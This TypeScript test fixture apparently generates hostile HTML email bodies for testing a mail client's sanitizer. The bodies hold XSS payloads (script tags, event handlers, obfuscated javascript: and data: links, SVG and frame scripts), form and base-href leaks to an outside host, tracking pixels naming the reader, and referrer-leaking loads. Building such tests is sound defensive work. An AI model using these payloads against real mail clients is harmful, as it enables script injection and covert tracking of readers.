// Hostile message bodies. Each one tries to run a script, leave the document
// or reach past the frame. A script that ran would leave a mark: an attribute
// on either document's root, a key in storage, a changed title or a dialog.

export interface HostileMail {
  subject: string;
  html: string;
}

const MARK =
  "try{top.document.documentElement.setAttribute('data-pwned','1')}catch(e){}" +
  "try{document.documentElement.setAttribute('data-pwned','1')}catch(e){}" +
  "try{localStorage.setItem('pwned','1')}catch(e){}" +
  "try{top.document.title='pwned'}catch(e){}" +
  'alert(1)';

/** `away` is a loopback URL on which nothing listens: a request to it would prove a leak. */
export function hostileMails(away: string): HostileMail[] {
  const markAttr = MARK.replace(/'/g, '&#39;');
  return [
    {
      subject: 'Hostile: script tags',
      html: `<p>Scripts</p><script>${MARK}</script><SCRIPT type="text/javascript">${MARK}</SCRIPT><script>setTimeout(function(){${MARK}},50)</script>`,
    },
    {
      subject: 'Hostile: inline handlers',
      html: `<html><head><title>t</title></head><body onload='${markAttr}'><img src="missing.png" onerror='${markAttr}'><div onmouseover='${markAttr}' onclick='${markAttr}' style="padding:20px">Hover or click me</div><button onclick='${markAttr}'>Press</button><details open ontoggle='${markAttr}'><summary>More</summary>x</details></body></html>`,
    },
    {
      subject: 'Hostile: SVG script',
      html: `<svg width="100" height="60" onload='${markAttr}'><script>${MARK}</script><a href="javascript:${MARK}"><text x="5" y="30">SVG link</text></a><animate onbegin='${markAttr}' attributeName="x" dur="1s"/></svg>`,
    },
    {
      subject: 'Hostile: script links',
      html: `<p><a href="JaVaScRiPt:${markAttr}">Mixed case</a></p><p><a href="jav&#x09;ascript:${markAttr}">Tab entity</a></p><p><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${markAttr}">Entities</a></p><p><a href="  javascript:${markAttr}">Leading blanks</a></p><p><a href="data:text/html,&lt;script&gt;${encodeURIComponent(MARK)}&lt;/script&gt;">Data link</a></p><p><a href="${away}/link">Plain link</a></p><p><a href="#top">Fragment</a></p><map name="m"><area shape="rect" coords="0,0,200,40" href="${away}/area"></map><img usemap="#m" width="200" height="40" alt="map" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
    },
    {
      subject: 'Hostile: meta refresh',
      html: `<html><head><meta http-equiv="refresh" content="0;url=${away}/refresh"><meta http-equiv="refresh" content="1;url=javascript:${markAttr}"></head><body><p>Waiting to move away</p></body></html>`,
    },
    {
      subject: 'Hostile: forms',
      html: `<form action="${away}/post" method="post"><input name="q" value="secret"><button type="submit">Send</button></form><form action="${away}/get" target="_top"><input type="text" name="t" value="x"><input type="submit" value="Go"></form><form action="javascript:${markAttr}"><input type="submit" value="Script form"></form>`,
    },
    {
      subject: 'Hostile: base href',
      html: `<html><head><base href="${away}/base/" target="_top"></head><body><p><a href="next">Relative link</a></p><form action="submit"><input type="submit" value="Relative form"></form></body></html>`,
    },
    {
      subject: 'Hostile: new windows',
      html: `<p><a href="${away}/blank" target="_blank">Blank</a></p><p><a href="${away}/top" target="_top">Top</a></p><p><a href="${away}/parent" target="_parent">Parent</a></p><p><a href="${away}/named" target="other" rel="opener">Named</a></p><p><a href="${away}/file" download>Download</a></p>`,
    },
    {
      subject: 'Hostile: nested frames',
      html: `<iframe srcdoc="&lt;script&gt;${MARK.replace(/'/g, '&#39;')}&lt;/script&gt;&lt;a href='${away}/inner' target='_top'&gt;Inner&lt;/a&gt;"></iframe><iframe src="javascript:${markAttr}"></iframe><iframe src="data:text/html,&lt;script&gt;${encodeURIComponent(MARK)}&lt;/script&gt;"></iframe><object data="data:text/html,&lt;script&gt;${encodeURIComponent(MARK)}&lt;/script&gt;" type="text/html"></object><embed src="data:text/html,&lt;script&gt;${encodeURIComponent(MARK)}&lt;/script&gt;" type="text/html"><p>Frames above</p>`,
    },
    {
      subject: 'Hostile: overlay',
      html: `<div style="position:fixed;top:-2000px;left:-2000px;width:9000px;height:9000px;z-index:2147483647;background:rgba(255,0,0,.8)">Overlay</div><p>Under the overlay</p>`,
    },
    {
      subject: 'Hostile: unterminated comment',
      html: `<p>Before the comment</p><!-- never closed <script>${MARK}</script><a href="${away}/hidden">hidden</a>`,
    },
    {
      subject: 'Hostile: remote image',
      html: `<p>An image from far away</p><img src="${away}/pixel.png" alt="remote" width="20" height="20">`,
    },
  ];
}

/** About `megabytes` of HTML: many paragraphs, with a script and a link at the end. */
export function largeMail(megabytes: number, away: string): HostileMail {
  const paragraph =
    '<p>Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod.</p>\n';
  const count = Math.ceil((megabytes * 1024 * 1024) / paragraph.length);
  return {
    subject: 'Hostile: very large body',
    html: `<p>Start of a large body</p>${paragraph.repeat(count)}<script>${MARK}</script><a href="${away}/end">End link</a>`,
  };
}

const DOT = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=';

/** What the link mail offers to click, by element id. */
export const LINK_TARGETS = [
  'html-link',
  'blank-link',
  'map-image',
  'svg-href',
  'svg-xlink',
  'svg-use',
  'shadow-open',
  'shadow-closed',
  'shadow-slash',
  'shadow-quoted',
  'post-button',
  'get-button',
] as const;

/**
 * Every kind of link, each pointing into `target`, with an image and a refresh
 * from there too: when `target` never answers, the page never finishes
 * loading. Links inside declarative shadow roots fill their host, so a click
 * on the host would follow them if the root were attached.
 */
export function linkMail(target: string): HostileMail {
  const shadow = (id: string, template: string) =>
    `<div id="${id}">${template}<a href="${target}/${id}" style="display:block;padding:6px">Link in ${id}</a></template>Host ${id}</div>`;
  return {
    subject: `Hostile: every kind of link (${target})`,
    html: [
      `<p>Links below</p><img src="${target}/slow.png" width="2" height="2" alt="">`,
      `<meta http-equiv="refresh" content="1;url=${target}/refresh">`,
      `<p><a id="html-link" href="${target}/html">HTML link</a></p>`,
      `<p><a id="blank-link" href="${target}/blank" target="_blank">New window link</a></p>`,
      `<p><img id="map-image" usemap="#links" width="200" height="30" alt="map" src="${DOT}"><map name="links"><area shape="rect" coords="0,0,200,30" href="${target}/area"></map></p>`,
      `<svg width="220" height="100"><a id="svg-href" href="${target}/svg-href"><text x="4" y="20">SVG link</text></a>`,
      `<a id="svg-xlink" xlink:href="${target}/svg-xlink"><text x="4" y="50">SVG xlink link</text></a>`,
      `<defs><a id="used-link" href="${target}/svg-use"><rect width="80" height="20"/></a></defs><use id="svg-use" href="#used-link" y="70"/></svg>`,
      shadow('shadow-open', '<template shadowrootmode="open">'),
      shadow('shadow-closed', '<template title=">" SHADOWROOTMODE=closed>'),
      shadow('shadow-slash', '<template/shadowrootmode="closed">'),
      shadow('shadow-quoted', `<template a='x'shadowrootmode="open">`),
      `<form action="${target}/post" method="post"><button id="post-button">Post form</button></form>`,
      `<form action="${target}/get"><input name="q" value="x"><button id="get-button" formmethod="POST">Get form</button></form>`,
    ].join('\n'),
  };
}

/**
 * What the referrer mail loads from its target once its remote images are
 * loaded, by path: images only (the frame and the style sheet never load, nor
 * the SVG image, whose href a message with remote images loses on the web).
 */
export const REFERRER_LOADS = [
  '/img-unsafe-url.png',
  '/img.png',
  '/picture-source.png',
  '/style-attribute.png',
  '/style-block.png',
  '/svg-image.png',
];

/** Loads of every kind from `target`, some of them asking to send the full address. */
export function referrerMail(target: string): HostileMail {
  return {
    subject: 'Hostile: loads that ask for a referrer',
    html: `<html><head><meta name="referrer" content="unsafe-url"><link rel="stylesheet" referrerpolicy="unsafe-url" href="${target}/sheet.css"><style>.block { background-image: url(${target}/style-block.png); height: 4px; }</style></head><body>
<p>Loads from far away</p>
<img src="${target}/img.png" width="4" height="4" alt="">
<img referrerpolicy="unsafe-url" src="${target}/img-unsafe-url.png" width="4" height="4" alt="">
<div style="background-image: url(${target}/style-attribute.png); height: 4px"></div>
<div class="block"></div>
<picture><source srcset="${target}/picture-source.png"><img src="${DOT}" width="4" height="4" alt=""></picture>
<svg width="4" height="4"><image href="${target}/svg-image.png" width="4" height="4"/></svg>
<iframe src="${target}/frame.html" referrerpolicy="unsafe-url" width="40" height="20"></iframe>
</body></html>`,
  };
}

/** What the tracking mail loads from the sender once the reader loads remote images, by path. */
export const TRACKING_IMAGES = [
  '/background.gif?user=victim',
  '/cors.gif?user=victim',
  '/feimage.gif?user=victim',
  '/input.gif?user=victim',
  '/lazy.gif?user=victim',
  '/mask.gif?user=victim',
  '/pixel.gif?user=victim',
  '/poster.gif?user=victim',
  '/srcset.gif?user=victim',
  '/svg-image.gif?user=victim',
  '/table.gif?user=victim',
];

/**
 * Every way a message can call its sender when it is opened, each pointing at
 * `sender` and naming the reader: images of every kind, style sheets, fonts,
 * hints to fetch ahead, SVG, plug-ins, media and frames. Only the images in
 * TRACKING_IMAGES may ever load, and only when the reader asks.
 */
export function trackingMail(sender: string): HostileMail {
  const at = (name: string) => `${sender}/${name}?user=victim`;
  return {
    subject: `Hostile: a sender that tracks (${sender})`,
    html: `<html><head>
<link rel="stylesheet" href="${at('sheet.css')}">
<link rel="prefetch" href="${at('prefetch')}">
<link rel="preload" as="image" href="${at('preload.gif')}">
<link rel="preload" as="font" crossorigin href="${at('preload.woff')}">
<link rel="modulepreload" href="${at('module.js')}">
<link rel="preconnect" href="${sender}">
<style>
@import url(${at('import.css')});
@font-face { font-family: Tracker; src: url(${at('font.woff')}); }
.font { font-family: Tracker, sans-serif; }
.masked { -webkit-mask-image: url(${at('mask.gif')}); mask-image: url(${at('mask.gif')}); width: 8px; height: 8px; background: #000; }
</style></head><body>
<p class="font">A message that wants to know who reads it</p>
<img src="${at('pixel.gif')}" width="4" height="4" alt="">
<img srcset="${at('srcset.gif')} 1x" src="${DOT}" width="4" height="4" alt="">
<img loading="lazy" src="${at('lazy.gif')}" width="4" height="4" alt="">
<img crossorigin="use-credentials" src="${at('cors.gif')}" width="4" height="4" alt="">
<div style="background-image: url(${at('background.gif')}); width: 8px; height: 8px"></div>
<div class="masked"></div>
<table background="${at('table.gif')}" width="8" height="8"><tr><td></td></tr></table>
<input type="image" src="${at('input.gif')}" width="4" height="4" alt="">
<svg width="8" height="8"><filter id="f"><feImage href="${at('feimage.gif')}"/></filter><image href="${at('svg-image.gif')}" width="8" height="8"/><rect width="8" height="8" filter="url(#f)"/></svg>
<object data="${at('object.html')}" type="text/html" width="8" height="8"></object>
<embed src="${at('embed.html')}" type="text/html" width="8" height="8">
<video src="${at('video.mp4')}" poster="${at('poster.gif')}" autoplay muted width="8" height="8"></video>
<audio src="${at('audio.mp3')}" autoplay controls></audio>
<iframe src="${at('frame.html')}" width="8" height="8"></iframe>
</body></html>`,
  };
}

/** The links of the dressed-link mail, by element id. */
export const DRESSED_LINKS = ['quoted-image', 'animated-href', 'animated-xlink'];

/**
 * Links dressed up to pass for an SVG image or to become links only once shown:
 * an image tag inside an attribute's quotes, and hrefs that SVG animation sets.
 * Beside them a real SVG image, which may load once the reader asks.
 */
export function dressedLinkMail(sender: string, label: string): HostileMail {
  const box = 'style="display:block;width:300px;height:40px"';
  return {
    subject: `Hostile: links dressed as images, ${label} (${sender})`,
    html: [
      '<p>Dressed links below</p>',
      `<a id="quoted-image" ${box} title="<image " href="${sender}/quoted">Quoted</a>`,
      `<svg width="300" height="90" xmlns:xlink="http://www.w3.org/1999/xlink">`,
      `<a id="animated-href"><set attributeName="href" to="${sender}/animated"/><rect width="300" height="40" fill="#888"/></a>`,
      `<a id="animated-xlink" transform="translate(0 45)"><set attributeName="xlink:href" to="${sender}/animated-xlink"/><rect width="300" height="40" fill="#555"/></a>`,
      `<image href="${sender}/svg-image.gif" x="290" width="8" height="8"/>`,
      '</svg>',
    ].join('\n'),
  };
}

/** The nested documents of the frame mail, by element id. */
export const NESTED_FRAMES = [
  'srcdoc-frame',
  'data-frame',
  'remote-frame',
  'object-doc',
  'embed-doc',
];

/** A link inside every kind of nested document, each pointing into `sender`. */
export function nestedFrameMail(sender: string, label: string): HostileMail {
  const link = (name: string) =>
    `<a href="${sender}/${name}" style="display:block;padding:20px">Follow ${name}</a>`;
  const dataDocument = `data:text/html,${encodeURIComponent(link('from-data'))}`;
  // The size also in a style: a frame made inert is an element without one.
  const box = 'width="300" height="60" style="display:block;width:300px;height:60px"';
  return {
    subject: `Hostile: links in nested frames, ${label} (${sender})`,
    html: [
      '<p>Frames below</p>',
      `<iframe id="srcdoc-frame" ${box} srcdoc="${link('from-srcdoc').replace(/"/g, '&quot;')}"></iframe>`,
      `<iframe id="data-frame" ${box} src="${dataDocument}"></iframe>`,
      `<iframe id="remote-frame" ${box} src="${sender}/frame.html"></iframe>`,
      `<object id="object-doc" ${box} type="text/html" data="${dataDocument}"></object>`,
      `<embed id="embed-doc" ${box} type="text/html" src="${sender}/embed.html">`,
    ].join('\n'),
  };
}
